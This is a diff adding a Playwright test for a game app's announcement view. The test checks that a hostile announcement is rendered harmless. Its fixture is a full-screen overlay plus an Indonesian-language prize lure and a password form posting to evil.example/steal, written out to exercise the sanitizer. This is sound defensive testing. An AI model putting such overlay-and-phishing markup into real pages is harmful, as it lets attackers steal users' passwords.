@@ -115,4 +115,62 @@ test.describe("game home", () => {
       0,
     );
   });
+
+  test("a hostile announcement covers nothing, draws no form and sends the player nowhere", async ({
+    page,
+    sim,
+    baseURL,
+  }) => {
+    await sim.gameHome({
+      announcements: [
+        {
+          id: 32,
+          title: "Hadiah besar",
+          element:
+            '<div style="position:fixed;inset:0;z-index:2147483647;width:100vw;height:100vh;background:#fff">' +
+            '<span style="color:#f00;font-weight:bold">Klaim hadiah</span></div>' +
+            '<form action="https://evil.example/steal" method="post">Sandi <input type="password" name="pw">' +
+            "<button>Kirim</button></form>",
+          startTime: "2025-02-02 10:00:00",
+        },
+      ],
+    });
+    await guestAtHome(page);
+    await page.getByTestId("announcement-bar").getByRole("button", { name: "Hadiah besar" }).click();
+    const notices = page.getByTestId("notices-announcement");
+    const body = notices.getByTestId("notices-body");
+    await expect(body.getByText("Klaim hadiah")).toBeVisible();
+
+    const leaving: string[] = [];
+    page.on("request", (request) => {
+      if (!request.url().startsWith(baseURL!)) leaving.push(request.url());
+    });
+    page.on("framenavigated", (frame) => {
+      if (frame === page.mainFrame() && !frame.url().endsWith("/notices_announcement_view"))
+        leaving.push(frame.url());
+    });
+
+    // The rule text keeps its colour and weight, and lies inside its own area, under the app bar.
+    const claim = body.getByText("Klaim hadiah");
+    await expect(claim).toHaveCSS("color", "rgb(255, 0, 0)");
+    await expect(claim).toHaveCSS("font-weight", "700");
+    const bar = notices.locator("header");
+    const hits = await bar.evaluate((header) => {
+      const box = header.getBoundingClientRect();
+      const at = (x: number, y: number) => header.contains(document.elementFromPoint(x, y));
+      const middle = box.top + box.height * 0.75;
+      return [at(box.left + 20, middle), at(box.left + box.width / 2, middle), at(box.right - 20, middle)];
+    });
+    expect(hits).toEqual([true, true, true]);
+    await expect(body.locator("form, input, button")).toHaveCount(0);
+    await expect(body).not.toContainText("Kirim");
+
+    // A tap in the middle of the screen, where the cover would lie, leads nowhere.
+    const viewport = page.viewportSize()!;
+    await page.mouse.click(viewport.width / 2, viewport.height / 2);
+    await page.keyboard.press("Enter");
+    await expect(page).toHaveURL(/\/notices_announcement_view$/);
+    await page.waitForLoadState("networkidle");
+    expect(leaving).toEqual([]);
+  });
 });
